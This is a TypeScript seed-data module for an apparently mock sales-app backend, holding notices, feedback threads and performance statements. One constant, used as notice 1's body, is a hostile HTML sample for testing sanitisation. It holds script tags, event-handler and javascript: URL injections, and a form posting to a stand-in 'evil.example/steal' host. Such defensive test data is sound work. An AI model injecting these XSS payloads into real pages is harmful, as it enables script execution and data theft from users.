// Seeded notices, feedback threads and performance statements.

import { formatTime } from '../envelope'
import { storefrontPath } from '../seed/stores'
import { monthOf, type StatementFigure } from '../performance/model'

export interface NoticeFile {
  fileName: string
  /** a file the stand-in serves itself, under NOTICE_FILES */
  file: string
}

export interface Notice {
  id: number
  title: string
  content: string
  noticeUp: number
  noticeRange: string
  noticeLevel: string
  publishTime: string
  files: NoticeFile[]
}

export interface ThreadMsg {
  contentType: 1 | 2
  createTime: string
  title?: string
  content: string
  msgFiles: string
}

export interface Thread {
  domainId: number
  id: number
  ownerId: number
  title: string
  createTime: string
  msgs: ThreadMsg[]
  /** the owner has not opened the thread since the last answer */
  unseenAnswer: boolean
}

export interface Statement {
  id: number
  ownerId: number
  title: string
  memo: string
  /** 1 waiting, 2 confirmed by the user; 3 is given at read time once the deadline passed */
  replyState: 1 | 2 | 3
  /** sent to its owner, epoch ms: the message tab dates the statement by it */
  issuedAt: number
  /** deadline, epoch ms */
  deadline: number
  replyTime: string
  perfMonthKey: string
  resourceType: 1 | 2
  linkman: string
  targetUrl: string
  /**
   * The figures as they were confirmed. Until then a statement has none of its own: they are
   * read off the owner's sheet of `perfMonthKey`, so the statement and the sheet agree.
   */
  extendDataMap?: StatementFigure[]
}

export const NOTICE_FILES = '/notice-files/'

// a notice body that tries every classic way to run script: the app must render none of it
export const HOSTILE_BODY =
  '<p>请各位同事<strong>本周五前</strong>完成门店陈列检查。</p>' +
  '<script>window.__hyfPwned = "script"</script>' +
  '<img src="x" onerror="window.__hyfPwned=\'img\';alert(1)">' +
  '<svg onload="window.__hyfPwned=\'svg\'"><circle r="5"/></svg>' +
  '<iframe src="javascript:window.parent.__hyfPwned=\'iframe\'"></iframe>' +
  '<a href="javascript:window.__hyfPwned=\'link\'">点我领取奖励</a>' +
  '<form action="https://evil.example/steal"><input name="p"><button>提交</button></form>' +
  '<style>body{display:none}</style>' +
  '<p style="color:red" onclick="window.__hyfPwned=\'click\'">详细规则见<a href="https://example.com/rules">陈列规范</a>。</p>' +
  '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">'

export function seedNotices(): Notice[] {
  return [
    {
      id: 1,
      title: '关于开展十二月门店陈列检查的通知',
      content: HOSTILE_BODY,
      noticeUp: 1,
      noticeRange: '华东大区、浙江省区',
      noticeLevel: '重要',
      publishTime: '2026-12-20 09:00:00',
      files: [
        { fileName: '陈列检查细则.pdf', file: 'display-rules.pdf' },
        { fileName: '陈列示意图.png', file: 'display-sample.png' },
      ],
    },
    {
      id: 2,
      title: '春节期间订单配送安排',
      content:
        '<p>春节期间配送安排如下：</p><ul><li>1月25日起暂停配送</li><li>2月3日恢复</li></ul><p>R&amp;D 部门另行通知。</p>',
      noticeUp: 0,
      noticeRange: '',
      noticeLevel: '',
      publishTime: '2026-12-18 15:30:00',
      files: [],
    },
    {
      id: 3,
      title: '绩效指标说明',
      content:
        '<h3>考核指标</h3><p><b>铺货率</b>：当月有效铺货门店 / 负责门店。</p><p><b>拜访达成</b>：完成拜访次数 / 计划拜访次数。</p>',
      noticeUp: 0,
      noticeRange: '全国',
      noticeLevel: '一般',
      publishTime: '2026-12-01 10:00:00',
      files: [],
    },
    ...Array.from({ length: 9 }, (_, i) => ({
      id: 10 + i,
      title: `周报提醒（第${48 - i}周）`,
      content: `<p>请于周日 20:00 前提交第${48 - i}周工作周报。</p>`,
      noticeUp: 0,
      noticeRange: '',
      noticeLevel: '一般',
      publishTime: `2026-11-${String(28 - i * 3).padStart(2, '0')} 08:00:00`,
      files: [],
    })),
  ]
}

export function seedThreads(at: number): Thread[] {
  const t = (ms: number) => formatTime(at - ms)
  const day = 86400000
  // ids follow the order the threads were opened in
  return [
    {
      domainId: 5001,
      id: 1,
      ownerId: 1001,
      title: '门店签到定位偏差',
      createTime: t(10 * day),
      unseenAnswer: true,
      msgs: [
        {
          contentType: 1,
          createTime: t(10 * day),
          title: '门店签到定位偏差',
          content: '在西湖区文三路的门店签到时经常提示不在范围内，附门头照片。',
          // the storefront the rep stood at
          msgFiles: JSON.stringify([{ url: storefrontPath(2003), type: 1 }]),
        },
        {
          contentType: 2,
          createTime: t(2 * day),
          content: '已收到，已为该门店调整签到范围，请再试一次。',
          msgFiles: '[]',
        },
      ],
    },
    {
      domainId: 5002,
      id: 2,
      ownerId: 1001,
      title: '希望增加订单导出功能',
      createTime: t(3 * day),
      unseenAnswer: false,
      msgs: [
        {
          contentType: 1,
          createTime: t(3 * day),
          title: '希望增加订单导出功能',
          content: '月底对账时需要导出本月订单。',
          msgFiles: '[]',
        },
      ],
    },
    {
      domainId: 5003,
      id: 3,
      ownerId: 1002,
      title: '团队看板加载慢',
      createTime: t(5 * day),
      unseenAnswer: false,
      msgs: [
        {
          contentType: 1,
          createTime: t(5 * day),
          title: '团队看板加载慢',
          content: '早上打开团队看板要等很久。',
          msgFiles: '[]',
        },
      ],
    },
  ]
}

/** "YYYY-MM" of the month `shift` months after the one `at` falls in, Beijing time. */
export function monthKeyOf(at: number, shift = 0): string {
  const { year, month } = monthOf(at)
  const n = year * 12 + month - 1 + shift
  return `${Math.floor(n / 12)}-${String((n % 12) + 1).padStart(2, '0')}`
}

/** The first moment of a "YYYY-MM" month, Beijing time. */
export const monthStartOf = (key: string): number => Date.parse(`${key}-01T00:00:00+08:00`)

const monthName = (key: string) => `${Number(key.slice(0, 4))}年${Number(key.slice(5, 7))}月`

export function seedStatements(at: number): Statement[] {
  const day = 86400000
  const explain = 'pages/message/notice/detail?id=3'
  const common = { linkman: '赵敏', targetUrl: explain }
  const mine = (s: Omit<Statement, 'ownerId' | 'linkman' | 'targetUrl'>, ownerId = 1001) => ({
    ...common,
    ...s,
    ownerId,
  })
  // results are confirmed for a month that has ended, targets for the month to come
  const [thisMonth, nextMonth, lastMonth, monthBefore, earlier] = [0, 1, -1, -2, -3].map((n) =>
    monthKeyOf(at, n),
  )
  // last month's results go out once it is over: `ago`, or at this month's start
  const resultsOut = (ago: number) => Math.max(at - ago, monthStartOf(thisMonth!))
  const results = (key: string) => `${monthName(key)}绩效考核结果确认`
  return [
    mine({
      id: 701,
      issuedAt: resultsOut(2 * day),
      title: results(lastMonth!),
      memo: '请核对考核数据，有疑问请在截止前联系销售支持。',
      replyState: 1,
      deadline: at + 3 * day + 4 * 3600000 + 5 * 60000 + 6000,
      replyTime: '',
      perfMonthKey: lastMonth!,
      resourceType: 2,
    }),
    mine({
      id: 702,
      issuedAt: at - day,
      title: `${monthName(nextMonth!)}绩效目标确认`,
      memo: '',
      replyState: 1,
      deadline: at + 6 * day,
      replyTime: '',
      perfMonthKey: nextMonth!,
      resourceType: 1,
    }),
    mine({
      id: 703,
      issuedAt: at - 28 * day,
      title: results(monthBefore!),
      memo: '',
      replyState: 2,
      deadline: at - 20 * day,
      replyTime: formatTime(at - 25 * day),
      perfMonthKey: monthBefore!,
      resourceType: 2,
    }),
    mine({
      id: 704,
      issuedAt: at - 57 * day,
      title: results(earlier!),
      memo: '',
      // still waiting when its deadline passed: read back as confirmed automatically
      replyState: 1,
      deadline: at - 50 * day,
      replyTime: '',
      perfMonthKey: earlier!,
      resourceType: 2,
    }),
    mine(
      {
        id: 711,
        issuedAt: resultsOut(day),
        title: results(lastMonth!),
        memo: '',
        replyState: 1,
        deadline: at + 2 * day,
        replyTime: '',
        perfMonthKey: lastMonth!,
        resourceType: 2,
      },
      1003,
    ),
  ]
}
